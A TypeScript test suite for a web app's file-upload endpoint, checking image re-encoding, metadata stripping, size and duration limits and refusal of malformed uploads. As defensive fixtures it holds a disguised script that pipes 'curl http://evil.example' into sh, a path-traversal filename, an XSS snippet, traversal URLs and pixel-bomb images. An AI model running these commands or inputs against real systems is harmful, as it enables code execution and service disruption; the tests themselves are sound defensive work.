import fs from 'node:fs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { build, type TestApp } from '../helpers/app.js';
import { createUser, type TestUser } from '../helpers/users.js';
import sharp from 'sharp';
import {
  bytes,
  jpeg,
  mp4,
  multipartForm,
  photo,
  png,
  uploadFile,
  type Field,
  type UploadOptions,
} from '../helpers/media.js';
import { webmMedia } from '../helpers/media-bytes.js';
import { storedBytes, storedKeys } from '../helpers/stored.js';

let t: TestApp;
let user: TestUser;
// Small limits, so that an oversize file is small too.
beforeAll(async () => {
  // A JPEG of 60,000 bytes is over 0.05 MB, a frame of 1001 × 1001 is over one megapixel, and a
  // picture 1000 wide is scaled down to the side of 500. Raising a limit here means changing the
  // cases that rely on it.
  t = await build({ UPLOAD_IMAGE_MB: '0.05', UPLOAD_MAX_MEGAPIXELS: '1', UPLOAD_PICTURE_SIDE: '500' });
  user = await createUser(t);
});
afterAll(async () => t.close());

const storedFiles = () => storedKeys(t);

/** Sound as MediaRecorder writes it: WebM of unknown sizes, no Duration, a cluster a second. */
const liveRecording = (seconds: number) =>
  webmMedia({
    live: true,
    clusters: Array.from({ length: seconds }, (_, i) => ({ time: i * 1000, blocks: [0, 500, 980] })),
  });

/**
 * Ordered by id so that `at(-1)` is the row of the latest upload.
 */
async function uploadRows() {
  return t.app.services.db.selectFrom('uploads').selectAll().orderBy('id').execute();
}

describe('Uploads/Files', () => {
  it('stores a picture under a name of its own, records it, and serves it back', async () => {
    const res = await uploadFile(t, {
      code: user.code,
      type: '6',
      filetype: '1',
      file: { filename: '../../etc/passwd.jpg', data: await photo(480, 360) },
      after: [{ name: 'abspath', value: 'appfile://_doc/quorvel/upload/img-1.jpg' }],
    });
    expect(res.header.status).toBe(2001);
    expect(res.body).toHaveLength(1);
    const { saveUrl, showUrl } = res.body![0]!;
    expect(saveUrl).toMatch(/^\/uploads\/\d{4}\/\d{2}\/[0-9a-f]{32}\.jpg$/);
    expect(showUrl).toBe(`http://localhost:80${saveUrl}`);

    const row = (await uploadRows()).at(-1)!;
    expect(row).toMatchObject({
      owner_id: user.id,
      key: saveUrl.slice('/uploads/'.length),
      kind: 'image',
      purpose: 'library',
      mime: 'image/jpeg',
    });
    const served = await t.app.inject({ method: 'GET', url: saveUrl });
    expect(served.statusCode).toBe(200);
    expect(served.headers['content-type']).toBe('image/jpeg');
    expect(served.headers['x-content-type-options']).toBe('nosniff');
    const thumb = await storedBytes(t, row.thumb_key!);
    // What counts against the user's space is what is kept: the picture and its small copy.
    expect(row.size).toBe(served.rawPayload.length + thumb.length);
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ width: 480, height: 360 });
  });

  it('takes the defaults "1" and "1" when type and filetype are absent', async () => {
    const res = await uploadFile(t, {
      code: user.code,
      file: { data: await photo(10, 10, { format: 'png', alpha: true }) },
    });
    expect(res.header.status).toBe(2001);
    expect(res.body![0]!.saveUrl).toMatch(/\.png$/);
    expect((await uploadRows()).at(-1)).toMatchObject({ kind: 'image', purpose: 'project', mime: 'image/png' });
  });

  it('takes a video for the classroom and serves it as video/mp4', async () => {
    const data = mp4();
    const res = await uploadFile(t, {
      code: user.code,
      type: '5',
      filetype: '2',
      file: { filename: '1766400000000.mp4', type: 'video/mp4', data },
    });
    expect(res.header.status).toBe(2001);
    const served = await t.app.inject({ method: 'GET', url: res.body![0]!.saveUrl });
    expect(served.headers['content-type']).toBe('video/mp4');
    // Videos come back byte for byte, unlike pictures, which are encoded again.
    expect(served.rawPayload.equals(data)).toBe(true);
  });

  it('records how long a video and a recording last', async () => {
    // The awaits in the list run in order, so the two newest rows are the video and then the
    // recording.
    const answers = [
      await uploadFile(t, { code: user.code, type: '5', filetype: '2', file: { data: mp4(256, 95.25) } }),
      await uploadFile(t, { code: user.code, type: '5', filetype: '3', file: { data: liveRecording(12) } }),
    ];
    expect(answers.map((a) => a.header.status)).toEqual([2001, 2001]);
    const rows = (await uploadRows()).slice(-2);
    // 95.25 s is stored as 95,250 ms. The recording states no length: its twelfth cluster starts
    // at 11,000 ms and its last block is 980 ms into it, which gives 11,980.
    expect(rows.map((r) => [r.kind, r.duration_ms])).toEqual([
      ['video', 95_250],
      ['audio', 11_980],
    ]);
    await uploadFile(t, { code: user.code, type: '6', file: { data: await photo(20, 20) } });
    expect((await uploadRows()).at(-1)).toMatchObject({ kind: 'image', duration_ms: null });
  });

  const script = Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n', 'utf8');
  // An MP4 of the old, header-only kind: no movie box, so no length.
  const unstated = bytes([0, 0, 0, 16], 'ftypisom', [0, 0, 0, 0], [0, 0, 0, 72], 'mdat', new Uint8Array(64));
  const html = Buffer.from('<html><script>alert(1)</script></html>', 'utf8');
  it.each<[string, () => UploadOptions, number, string]>([
    ['no code', () => ({ type: '6', file: { data: jpeg(10, 10) } }), 6001, '登录状态失效，请重新登录'],
    [
      'an unknown code',
      () => ({ code: 'x'.repeat(43), file: { data: jpeg(10, 10) } }),
      6001,
      '登录状态失效，请重新登录',
    ],
    [
      'a script renamed .jpg',
      () => ({ code: user.code, file: { filename: 'a.jpg', data: script } }),
      5001,
      '文件类型不支持',
    ],
    ['HTML declared as a picture', () => ({ code: user.code, file: { data: html } }), 5001, '文件类型不支持'],
    ['an oversize picture', () => ({ code: user.code, file: { data: jpeg(100, 100, 60_000) } }), 5001, '文件过大'],
    [
      'a pixel bomb',
      () => ({ code: user.code, file: { filename: 'a.png', data: png(50_000, 50_000) } }),
      5001,
      '图片尺寸过大',
    ],
    [
      'a picture sent as a video',
      () => ({ code: user.code, type: '5', filetype: '2', file: { data: jpeg(10, 10) } }),
      5001,
      '文件内容与类型不符',
    ],
    [
      'a video for an avatar',
      () => ({ code: user.code, type: '2', filetype: '2', file: { data: mp4() } }),
      5001,
      '该上传不接受此类文件',
    ],
    ['an unknown type', () => ({ code: user.code, type: '9', file: { data: jpeg(10, 10) } }), 5001, '上传类型错误'],
    [
      'an unknown filetype',
      () => ({ code: user.code, filetype: '7', file: { data: jpeg(10, 10) } }),
      5001,
      '文件类型错误',
    ],
    ['an empty file', () => ({ code: user.code, file: { data: Buffer.alloc(0) } }), 5001, '文件为空'],
    [
      'a video longer than ten minutes',
      () => ({ code: user.code, type: '5', filetype: '2', file: { data: mp4(256, 602.5) } }),
      5001,
      '视频时长不能超过10分钟',
    ],
    [
      'a video that states no length',
      () => ({ code: user.code, type: '5', filetype: '2', file: { data: unstated } }),
      5001,
      '无法读取视频时长',
    ],
    [
      'a recording longer than five minutes, as a live recorder writes it',
      () => ({ code: user.code, type: '5', filetype: '3', file: { data: liveRecording(303) } }),
      5001,
      '音频时长不能超过5分钟',
    ],
    [
      'a recording cut off before any sound',
      () => ({ code: user.code, type: '5', filetype: '3', file: { data: liveRecording(30).subarray(0, 70) } }),
      5001,
      '无法读取音频时长',
    ],
    ['no file at all', () => ({ code: user.code, type: '6' }), 5001, '请选择文件'],
    [
      'two files',
      () => ({
        code: user.code,
        file: { data: jpeg(10, 10) },
        after: [{ name: 'file2', filename: 'b.jpg', type: 'image/jpeg', data: jpeg(10, 10) }],
      }),
      5001,
      '一次只能上传一个文件',
    ],
  ])('refuses %s and keeps nothing', async (_name, options, status, msg) => {
    const before = { files: await storedFiles(), rows: (await uploadRows()).length };
    const res = await uploadFile(t, options());
    expect(res.header).toMatchObject({ status, msg });
    expect(res.body).toBeNull();
    expect(await storedFiles()).toEqual(before.files);
    expect((await uploadRows()).length).toBe(before.rows);
  });

  it('refuses a JSON body and a form of the wrong kind', async () => {
    const json = await t.call('Uploads/Files', { code: user.code });
    expect(json.header).toMatchObject({ status: 5001, msg: '请以表单方式上传文件' });
    const urlencoded = await t.app.inject({
      method: 'POST',
      url: '/quorvel/Uploads/Files',
      payload: 'code=x',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
    });
    expect(urlencoded.json().header.status).toBe(5001);
  });

  let small: Buffer;
  beforeAll(async () => {
    // Made once here because `photo` is asynchronous while the `file` builder below must return at
    // once.
    small = await photo(20, 20);
  });
  const file = (): Field => ({ name: 'file', filename: 'img-1.jpg', type: 'image/jpeg', data: small });
  const text = (name: string, value: string): Field => ({ name, value });
  // The order of the parts decides what a server reading the body in sequence knows when the file
  // arrives; the three orders must end in the same row.
  it.each<[string, () => Field[]]>([
    ['fields first', () => [text('type', '4'), text('filetype', '1'), text('code', user.code), file()]],
    ['the file first', () => [file(), text('type', '4'), text('filetype', '1'), text('code', user.code)]],
    ['the file between fields', () => [text('code', user.code), file(), text('filetype', '1'), text('type', '4')]],
  ])('takes a form with %s alike', async (_name, fields) => {
    const res = await t.app.inject({ method: 'POST', url: '/quorvel/Uploads/Files', ...multipartForm(fields()) });
    expect(res.json().header).toMatchObject({ status: 2001 });
    // The fields after the file count: `type` 4 is a patient picture, not the default 1.
    expect((await uploadRows()).at(-1)).toMatchObject({ owner_id: user.id, purpose: 'patient' });
  });

  const temporaryFiles = () => {
    const tmp = t.app.services.storage.tempDir;
    return fs.existsSync(tmp) ? fs.readdirSync(tmp) : [];
  };
  it.each<[string, (form: ReturnType<typeof multipartForm>) => Buffer]>([
    ['cut off in its first part', (form) => form.payload.subarray(0, 20)],
    ['cut off in the file', (form) => form.payload.subarray(0, form.payload.length - 200)],
    ['without its closing boundary', (form) => form.payload.subarray(0, form.payload.lastIndexOf('--\r\n'))],
  ])('answers a multipart body %s with 5001, keeps nothing and goes on serving', async (_name, cut) => {
    const before = { files: await storedFiles(), rows: (await uploadRows()).length };
    const form = multipartForm([text('code', user.code), { ...file(), data: jpeg(20, 20, 2000) }]);
    const res = await t.app.inject({
      method: 'POST',
      url: '/quorvel/Uploads/Files',
      payload: cut(form),
      headers: form.headers,
    });
    expect(res.statusCode).toBe(200);
    expect(res.json().header).toMatchObject({ status: 5001, msg: '上传内容不正确' });
    expect(await storedFiles()).toEqual(before.files);
    expect(temporaryFiles()).toEqual([]);
    expect((await uploadRows()).length).toBe(before.rows);
    const again = await uploadFile(t, { code: user.code, file: { data: small } });
    expect(again.header.status).toBe(2001);
  });

  it('serves nothing outside the stored names', async () => {
    // Two addresses climb towards a file beside the uploads directory, plain and percent-encoded;
    // the other has the year and month folders but a name that is not 32 hex digits.
    for (const url of [
      '/uploads/../quorvel.sqlite',
      '/uploads/2026/12/notours.jpg',
      '/uploads/%2e%2e/quorvel.sqlite',
    ]) {
      const res = await t.app.inject({ method: 'GET', url });
      expect(res.statusCode, url).toBe(404);
    }
  });
});

/** A GIF whose header claims 1 × 1 while its one frame is `side` × `side`, in a few dozen bytes. */
function gifFrameBomb(side: number): Buffer {
  // Low byte first, as GIF stores its numbers: 1001 becomes 0xE9, 0x03. Values above 65,535 do not
  // fit in the two bytes.
  const u16 = (n: number) => [n & 0xff, n >> 8];
  return bytes(
    'GIF89a',
    [...u16(1), ...u16(1), 0x80, 0, 0],
    [0, 0, 0, 255, 255, 255],
    [0x2c, ...u16(0), ...u16(0), ...u16(side), ...u16(side), 0],
    [0x02, 0x02, 0x44, 0x01, 0x00, 0x3b],
  );
}

describe('Uploads/Files pictures', () => {
  async function upload(data: Buffer) {
    const res = await uploadFile(t, { code: user.code, type: '4', filetype: '1', file: { data } });
    if (res.header.status !== 2001) return { res, stored: null, thumb: null };
    const row = (await uploadRows()).at(-1)!;
    return { res, stored: await storedBytes(t, row.key), thumb: await storedBytes(t, row.thumb_key!) };
  }

  it('stores a phone photo upright and without any of its metadata', async () => {
    const original = await photo(40, 20, { phone: true });
    // Without this check, a test photo that lost its EXIF data would make the later checks pass
    // for nothing.
    expect((await sharp(original).metadata()).exif).toBeDefined();
    const { stored } = await upload(original);
    const meta = await sharp(stored!).metadata();
    // Turned a quarter as its orientation said; no EXIF (GPS, camera), XMP or profile left.
    expect(meta).toMatchObject({ width: 20, height: 40, format: 'jpeg' });
    expect([meta.exif, meta.xmp, meta.icc, meta.iptc, meta.orientation]).toEqual([
      undefined,
      undefined,
      undefined,
      undefined,
      undefined,
    ]);
    // Searches the raw bytes too, since sharp reports only the blocks it recognises.
    expect(stored!.includes(Buffer.from('PhoneMaker'))).toBe(false);
  });

  it('makes a small copy for lists, and scales a large picture down to the stored side', async () => {
    // Both sides shrink by one factor: 500/1000 gives 500 × 400 and 360/1000 gives 360 × 288. At
    // 800,000 pixels the source stays below the limit of one megapixel.
    const { stored, thumb } = await upload(await photo(1000, 800));
    expect(await sharp(stored!).metadata()).toMatchObject({ width: 500, height: 400 });
    expect(await sharp(thumb!).metadata()).toMatchObject({ width: 360, height: 288, format: 'jpeg' });
    expect(thumb!.length).toBeLessThan(stored!.length);
  });

  // In these cases transparency decides the stored format, whatever the source was: PNG with it,
  // JPEG without it. JPEG has no alpha channel, so a transparent picture would lose it there.
  it.each([
    ['a transparent PNG stays a PNG with its transparency', { format: 'png', alpha: true }, 'png', true],
    ['an opaque PNG becomes a JPEG', { format: 'png' }, 'jpeg', false],
    ['a WebP photo becomes a JPEG', { format: 'webp' }, 'jpeg', false],
    ['a transparent GIF becomes a PNG', { format: 'gif', alpha: true }, 'png', true],
  ] as const)('%s', async (_name, options, format, hasAlpha) => {
    const { res, stored, thumb } = await upload(await photo(30, 30, options));
    expect(res.body![0]!.saveUrl.endsWith(format === 'png' ? '.png' : '.jpg')).toBe(true);
    expect(await sharp(stored!).metadata()).toMatchObject({ format, hasAlpha });
    expect(await sharp(thumb!).metadata()).toMatchObject({ format, hasAlpha });
  });

  it.each<[string, () => Promise<Buffer> | Buffer, string]>([
    ['a GIF whose frame is far larger than its header says', () => gifFrameBomb(20_000), '图片尺寸过大'],
    ['a GIF frame just over the pixel limit', () => gifFrameBomb(1001), '图片尺寸过大'],
    ['a real PNG over the pixel limit', () => photo(1100, 1000, { format: 'png' }), '图片尺寸过大'],
    ['a picture whose header reads but whose data does not', () => jpeg(30, 30), '图片无法识别'],
  ])('refuses %s and keeps nothing', async (_name, data, msg) => {
    const before = { files: await storedFiles(), rows: (await uploadRows()).length };
    const { res } = await upload(await data());
    expect(res.header).toMatchObject({ status: 5001, msg });
    expect(await storedFiles()).toEqual(before.files);
    expect((await uploadRows()).length).toBe(before.rows);
  });
});
